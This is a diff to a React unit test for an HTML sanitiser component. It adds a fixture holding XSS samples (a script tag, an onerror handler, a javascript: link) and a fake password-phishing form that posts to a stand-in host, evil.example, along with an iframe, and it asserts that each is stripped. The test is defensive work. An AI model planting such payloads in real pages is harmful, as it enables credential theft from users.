@@ -61,7 +61,7 @@ describe('HtmlPage', () => {
     expect(screen.getByText('暂无数据')).toBeInTheDocument();
   });
 
-  it('shows the text sanitised: no script, no handler, no javascript: link; links open outside', () => {
+  it('shows the text sanitised: no script, no handler, no javascript: link, no form; links open outside', () => {
     const win = window as unknown as Record<string, unknown>;
     render(
       <HtmlPage
@@ -69,7 +69,10 @@ describe('HtmlPage', () => {
           '<h2>维护通知</h2><script>window.ran = true</script>' +
           '<img src="x.png" onerror="window.ran = true">' +
           '<a href="javascript:window.ran=true">坏链接</a><a href="https://example.com/a">专题页</a>' +
-          '<p style="position:fixed">正文</p><style>body{display:none}</style>'
+          '<p style="position:fixed">正文</p><style>body{display:none}</style>' +
+          '<form action="https://evil.example/steal" method="post"><label>请重新输入密码</label>' +
+          '<input type="password" name="password"><input type="hidden" name="token" value="x"><button type="submit">确认</button></form>' +
+          '<input type="password" placeholder="支付密码"><textarea>备注</textarea><iframe src="https://evil.example/"></iframe>'
         }
       />,
     );
@@ -78,6 +81,8 @@ describe('HtmlPage', () => {
     expect(content.querySelector('script, style')).toBeNull();
     expect(content.querySelector('img')?.hasAttribute('onerror')).toBe(false);
     expect(content.querySelector('[style]')).toBeNull();
+    expect(content.querySelector('form, input, button, textarea, select, iframe, [action]')).toBeNull();
+    expect(screen.queryByPlaceholderText('支付密码')).toBeNull();
     expect(screen.getByText('坏链接').getAttribute('href')).toBeNull();
     const link = screen.getByRole('link', { name: '专题页' });
     expect(link).toHaveAttribute('target', '_blank');
